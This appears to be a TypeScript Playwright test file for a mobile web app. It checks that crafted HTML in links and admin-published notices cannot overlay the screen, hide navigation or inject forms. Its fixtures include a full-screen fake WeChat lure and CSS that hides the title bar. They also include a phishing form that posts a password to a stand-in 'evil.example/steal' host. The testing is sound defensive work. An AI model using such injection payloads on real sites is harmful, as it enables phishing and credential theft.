import { describe, expect, it } from 'vitest';
import type { Browser, Locator, Page } from 'playwright-core';
import { DEMO_ACCOUNTS } from '../server/db/seed.ts';
import { CAROUSEL } from '../server/db/seed/content.ts';
import { openSignedIn, screenOf, signInAs } from './app-session.ts';
import { useServiceAndBrowser, type RunningService, runAdmin } from './harness.ts';

let service: RunningService;
let browser: Browser;

useServiceAndBrowser((started) => ({ service, browser } = started));

const topRoute = (page: Page) => screenOf(page).getAttribute('data-route');

const admin = (...args: string[]) => runAdmin(service, ...args);

/** The control is drawn inside the screen and nothing lies over its middle: a tap reaches it. */
async function isTappable(control: Locator): Promise<boolean> {
  return control.evaluate((element) => {
    const box = element.getBoundingClientRect();
    if (box.width === 0 || box.height === 0 || box.bottom > innerHeight || box.right > innerWidth || box.top < 0 || box.left < 0) return false;
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return hit !== null && (hit === element || element.contains(hit));
  });
}

const FAKE_LAYER = '请加客服微信 qx-888';

describe('service HTML in a phone browser', () => {
  it.each([
    { name: 'statute link', route: '/pages/search/news', ids: '', missing: '未找到该法条' },
    // The id names a slide the demo has: the screen shows that slide's text, not the link's.
    { name: 'carousel link', route: '/pages/index/luboxiang', ids: 'id=1&', missing: null },
    { name: 'carousel link without an id', route: '/pages/index/luboxiang', ids: '', missing: '未找到该内容' },
  ])('shows a crafted $name nothing of its own, and keeps the title bar and its back arrow working', async ({ route, ids, missing }) => {
    const as = await signInAs(service, DEMO_ACCOUNTS[0]);
    const crafted = `<div style="position:fixed;inset:0;z-index:99999;background:#fff;font-size:40px">${FAKE_LAYER}</div><style>.qx-title-bar{display:none!important}body{background:red}</style>`;
    const { page, errors } = await openSignedIn(browser, service, '#/pages/index/index', as);
    await expect.poll(() => topRoute(page)).toBe('/pages/index/index');
    await page.evaluate(([to, xiang]) => (location.hash = `#${to}xiang=${encodeURIComponent(xiang)}`), [`${route}?${ids}`, crafted]);
    await expect.poll(() => topRoute(page)).toBe(route);

    if (missing === null) await expect.poll(() => screenOf(page).locator('.carousel-detail__text h3').textContent()).toBe('新用户礼包');
    else await expect.poll(() => screenOf(page).locator('.qx-empty__text').textContent()).toBe(missing);
    expect(await page.getByText(FAKE_LAYER).count()).toBe(0);
    const back = screenOf(page).locator('.qx-title-bar__back');
    expect(await isTappable(back)).toBe(true);
    await back.click();
    await expect.poll(() => topRoute(page)).toBe('/pages/index/index');
    // Nothing of the link's style is left to restyle the screens after it.
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)');
    expect(await page.evaluate(() => [...document.querySelectorAll('style')].some((style) => style.textContent?.includes('qx-title-bar{display:none')))).toBe(false);
    expect(errors).toEqual([]);
  });

  it('a tap on a home slide opens that slide by its id, with its text from the service', async () => {
    const as = await signInAs(service, DEMO_ACCOUNTS[0]);
    const { page, errors } = await openSignedIn(browser, service, '#/pages/index/index', as);
    // The slide on show: the others are inert while the carousel turns.
    await screenOf(page).locator('.qx-carousel__slide--shown .home__slide-button').first().click();
    await expect.poll(() => topRoute(page)).toBe('/pages/index/luboxiang');
    expect(new URL(page.url()).hash).toMatch(/^#\/pages\/index\/luboxiang\?id=\d+$/);
    const heading = screenOf(page).locator('.carousel-detail__text h3');
    await heading.waitFor();
    expect(CAROUSEL.map((shown) => shown.title)).toContain(await heading.textContent());
    expect(await isTappable(screenOf(page).locator('.qx-title-bar__back'))).toBe(true);
    expect(errors).toEqual([]);
  });

  it('keeps a notice\'s fixed layer and form out, its link off the app, and the back arrow and "返回列表" working', async () => {
    const content = [
      `<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:9999;background:rgba(255,255,255,0.98);font-size:32px">${FAKE_LAYER}</div>`,
      '<form action="https://evil.example/steal" method="post"><input name="pw" placeholder="请输入密码"><button type="submit">提交</button></form>',
      '<p>开课安排见 <a href="https://news.example.org/plan">课程安排</a></p>',
    ].join('');
    const published = await admin('notice', 'add', '--title', '开课通知', '--content', content);
    const id = /notice #(\d+)/.exec(published)?.[1];
    expect(id).toBeDefined();

    const as = await signInAs(service, DEMO_ACCOUNTS[0]);
    const { page, errors } = await openSignedIn(browser, service, '#/pages/index/notice-list', as);
    await expect.poll(() => topRoute(page)).toBe('/pages/index/notice-list');
    await page.context().route('https://news.example.org/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>课程安排</p>' }));
    await screenOf(page).locator('.notice-list__card').filter({ hasText: '开课通知' }).click();
    await expect.poll(() => topRoute(page)).toBe('/pages/index/notice-detail');

    const screen = screenOf(page);
    await expect.poll(() => screen.getByText('开课安排见').count()).toBe(1);
    expect(await screen.locator('form, input, button[type="submit"]').count()).toBe(0);
    // The layer's words stay, in the flow of the text, not over the screen.
    const layer = screen.getByText(FAKE_LAYER);
    expect(await layer.evaluate((element) => getComputedStyle(element).position)).toBe('static');
    expect(await isTappable(screen.locator('.qx-title-bar__back'))).toBe(true);
    expect(await isTappable(screen.locator('.notice-detail__list'))).toBe(true);

    // The link opens apart from the app; the app stays where it was.
    const address = page.url();
    const opened = page.context().waitForEvent('page');
    await screen.getByText('课程安排', { exact: true }).click();
    expect((await opened).url()).toBe('https://news.example.org/plan');
    expect(page.url()).toBe(address);
    await expect.poll(() => topRoute(page)).toBe('/pages/index/notice-detail');

    await screen.locator('.notice-detail__list').click();
    await expect.poll(() => topRoute(page)).toBe('/pages/index/notice-list');
    await screenOf(page).locator('.qx-title-bar__back').click();
    await expect.poll(() => topRoute(page)).toBe('/pages/index/notice-detail');
    await screenOf(page).locator('.qx-title-bar__back').click();
    await expect.poll(() => topRoute(page)).toBe('/pages/index/notice-list');
    expect(errors).toEqual([]);
  });
});
